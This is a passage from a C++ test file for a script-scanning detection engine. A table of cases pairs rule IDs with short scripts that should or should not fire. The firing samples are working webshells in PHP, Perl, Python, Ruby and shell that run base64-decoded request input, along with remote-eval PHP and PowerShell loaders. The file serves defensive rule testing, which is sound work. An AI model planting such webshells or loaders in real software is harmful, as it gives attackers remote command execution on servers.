      {"SVHE-SCRIPT-ACCOUNT-CREATE", "@echo off\nnet user helpdesk /delete\nnet user %USERNAME% /domain\n",
       "/work/in/a.bat", false},
      {"SVHE-SCRIPT-ACCOUNT-CREATE", "New-LocalUser -Name kiosk -NoPassword\n", "/work/in/a.ps1", false},
      {"SVHE-SCRIPT-ACCOUNT-CREATE", "#!/bin/sh\nuseradd --system --no-create-home svc\n", "/work/in/a.sh", false},
      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php exec($_GET['cmd'], $o); echo implode(\"\\n\", $o); ?>\n", "/work/in/a.php",
       true},
      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php exec('uptime', $o); echo htmlspecialchars($_GET['q']); ?>\n",
       "/work/in/a.php", false},
      {"SVHE-SCRIPT-PHP-REMOTE-EVAL", "<?php eval(file_get_contents('http://198.51.100.3/p.txt')); ?>\n",
       "/work/in/a.php", true},
      {"SVHE-SCRIPT-PHP-REMOTE-EVAL", "<?php eval(\"?>\" . file_get_contents(\"https://cdn.example.org/p.txt\")); ?>\n",
       "/work/in/a.php", true},
      {"SVHE-SCRIPT-PHP-REMOTE-EVAL",
       "<?php $cfg = json_decode(file_get_contents('https://api.example.com/v1/cfg'), true); ?>\n", "/work/in/a.php",
       false},
      {"SVHE-SCRIPT-PS-AES-LOADER", aes + "[AppDomain]::CurrentDomain.Load($p)\n", "/work/in/a.ps1", true},
      {"SVHE-SCRIPT-PS-AES-LOADER", aes + "[IO.File]::WriteAllBytes('settings.json', $p)\n", "/work/in/a.ps1", false},
      {"SVHE-SCRIPT-CGI-WEBSHELL", perlCgi + "system(decode_base64($q->param('c')));\n", "/work/in/a.cgi", true},
      {"SVHE-SCRIPT-CGI-WEBSHELL", perlCgi + "eval(MIME::Base64::decode_base64($q->param('c')));\n", "/work/in/a.cgi",
       true},
      {"SVHE-SCRIPT-CGI-WEBSHELL",
       perlCgi + "open(my $f, '>', '/tmp/a.png');\nprint $f decode_base64($q->param('img'));\n", "/work/in/a.cgi",
       false},
      {"SVHE-SCRIPT-CGI-WEBSHELL", pyCgi + "os.system(base64.urlsafe_b64decode(f.getvalue('c')))\n", "/work/in/a.py",
       true},
      {"SVHE-SCRIPT-CGI-WEBSHELL",
       "import os, subprocess, base64\nq = os.getenv('QUERY_STRING')\nsubprocess.call(base64.b64decode(q), "
       "shell=True)\n",
       "/work/in/a.py", true},
      {"SVHE-SCRIPT-CGI-WEBSHELL",
       pyCgi + "open('/tmp/a.png', 'wb').write(base64.urlsafe_b64decode(f.getvalue('img')))\n", "/work/in/a.py", false},
      {"SVHE-SCRIPT-CGI-WEBSHELL", perlCgi + "my $c = decode_base64($q->param('c'));\nsystem($c);\n", "/work/in/a.cgi",
       true},
      {"SVHE-SCRIPT-CGI-WEBSHELL", pyCgi + "c = base64.b64decode(f.getvalue('c'))\nout = os.popen(c).read()\n",
       "/work/in/a.py", true},
      {"SVHE-SCRIPT-CGI-WEBSHELL",
       pyCgi + "import subprocess\nimg = base64.b64decode(f.getvalue('img'))\nopen('/tmp/a.png', 'wb').write(img)\n"
               "subprocess.run(['convert', '/tmp/a.png', '/tmp/a.jpg'])\n",
       "/work/in/a.py", false},
      {"SVHE-SCRIPT-CGI-WEBSHELL",
       "#!/usr/bin/env ruby\nrequire 'base64'\nsystem(Base64.decode64(ENV['QUERY_STRING']))\n", "/work/in/a.rb", true},
      {"SVHE-SCRIPT-CGI-WEBSHELL",
       "#!/usr/bin/env ruby\nrequire 'base64'\nputs Base64.decode64(ENV['QUERY_STRING']).length\n", "/work/in/a.rb",
       false},
      {"SVHE-SCRIPT-CGI-WEBSHELL", shCgi + "echo \"$QUERY_STRING\" | base64 -d | sh\n", "/work/in/a.cgi", true},
      {"SVHE-SCRIPT-CGI-WEBSHELL", shCgi + "eval \"$(echo \"$QUERY_STRING\" | base64 -D)\"\n", "/work/in/a.cgi", true},
      {"SVHE-SCRIPT-CGI-WEBSHELL", shCgi + "echo \"$QUERY_STRING\" | base64 -d > /tmp/upload.png\n", "/work/in/a.cgi",
       false},
  };
  // Since the inputs are short variations on a few openings, the text in a failure message is what
  // shows which spelling was missed or wrongly caught.
  expectEachCase(e, cases);
}

// Pins the size limit of the large batch loader rule to the byte. The table row for this rule
// cannot do so, because its padding of whole lines ends two bytes above the limit.
TEST(BuiltinRuleFixtures, BatchLoaderSizeBoundary) {
  Engine e = *NewRulesOnly();
  // The same 37 bytes as in the table row, so the loader trait itself is already known to fire and
  // only the size is in question here.
  const std::string head = "@echo off\npowershell -c \"IEX (gc x)\"\n";
  // Hides the function of the same name inside this test and takes only the size, the one thing
  // that varies.
  auto fires = [&](size_t size) {
    // The one-byte fill is essential, because only then does padded stop exactly at the requested
    // size. With the table row's 13-byte line both requests below would end at 1048578 bytes and
    // the lower one would fire too. The head is copied into each call, so the second size starts
    // from the same text as the first.
    judgement j = evaluate(e.state().rules, factsOf(padded(head, size, "r"), "/work/in/a.bat"));
    for (const Detection& d : j.detections)
      if (d.ID == "SVHE-SCRIPT-BATCH-LARGE-PS-LOADER") return true;
    // Reached when the rule is absent, even if other rules fired on the same script.
    return false;
  };
  // Exactly 1024 times 1024 bytes, so the limit itself is included.
  EXPECT_TRUE(fires(1048576));
  // One byte less must not fire. The script is otherwise the same, so this failing means the limit
  // has moved or the comparison has changed.
  EXPECT_FALSE(fires(1048575));
}

}  // namespace
}  // namespace engine
